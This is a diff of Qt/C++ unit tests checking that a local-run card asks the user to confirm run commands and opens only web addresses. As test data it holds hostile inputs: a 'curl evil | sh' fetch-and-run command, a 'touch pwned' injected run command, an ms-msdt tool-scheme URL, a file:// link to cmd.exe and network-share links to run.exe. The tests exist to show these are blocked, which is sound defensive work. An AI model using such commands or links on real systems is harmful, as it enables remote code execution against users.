@@ -203,6 +203,50 @@ private Q_SLOTS:
         QVERIFY(testenv::awaitVoid(card->start(web)));
         QCOMPARE(confirms.size(), 3);
         QVERIFY(confirms.last().contains(QStringLiteral("Запуск: curl evil | sh")));
+
+        // The platform cannot pass a saved plan off as one detected here.
+        confirmAnswer = false;
+        changed["runs"]["web"]["run"] = "touch pwned";
+        changed["runs"]["web"]["source"] = "detected";
+        card->setEnvironment(changed, [] {});
+        QCOMPARE(card->plan(web).source, QStringLiteral("saved"));
+        QVERIFY(testenv::awaitVoid(card->start(web)));
+        QCOMPARE(confirms.size(), 4);
+        QCOMPARE(consoles.size(), 3);
+    }
+
+    // The address of a saved plan is the platform's: only a web address opens, on the row and after a start,
+    // and the question before the start shows it.
+    void onlyWebAddressesOpen_data()
+    {
+        QTest::addColumn<QString>("url");
+        QTest::addColumn<bool>("opens");
+        QTest::newRow("http") << "http://localhost:5050" << true;
+        QTest::newRow("https, upper case scheme") << "HTTPS://demo.example.com/x" << true;
+        QTest::newRow("system tool scheme") << "ms-msdt:/id PCWDiagnostic /skip force" << false;
+        QTest::newRow("local program") << "file:///C:/Windows/System32/cmd.exe" << false;
+        QTest::newRow("network share") << "\\\\evil.example\\share\\run.exe" << false;
+        QTest::newRow("web scheme without a host") << "http:\\\\evil.example\\run.exe" << false;
+    }
+    void onlyWebAddressesOpen()
+    {
+        QFETCH(QString, url);
+        QFETCH(bool, opens);
+        LocalRunCardState *card = state();
+        Json plans = parsed(description);
+        plans["runs"]["db"]["url"] = url.toStdString();
+        running("trelk-shop-db");
+        card->setEnvironment(plans, [] {});
+        QTRY_VERIFY(card->running(QStringLiteral("db")));
+        QVERIFY(testenv::awaitVoid(card->start({"db", "db", "compose"})));
+        QCOMPARE(confirms.size(), 1);
+        QVERIFY2(confirms.first().contains(QStringLiteral("Адрес: ") + url), qPrintable(confirms.first()));
+        QCOMPARE(consoles.size(), 1);
+        QCOMPARE(opened, opens ? QStringList{url} : QStringList{});
+
+        LocalRunCard shown(shop, dir(), plans, [] {});
+        QTRY_VERIFY(buttonIn(&shown, "db", "Стоп"));
+        QCOMPARE(buttonIn(&shown, "db", "Открыть") != nullptr, opens);
     }
 
     void wizardBeforeFirstStart()
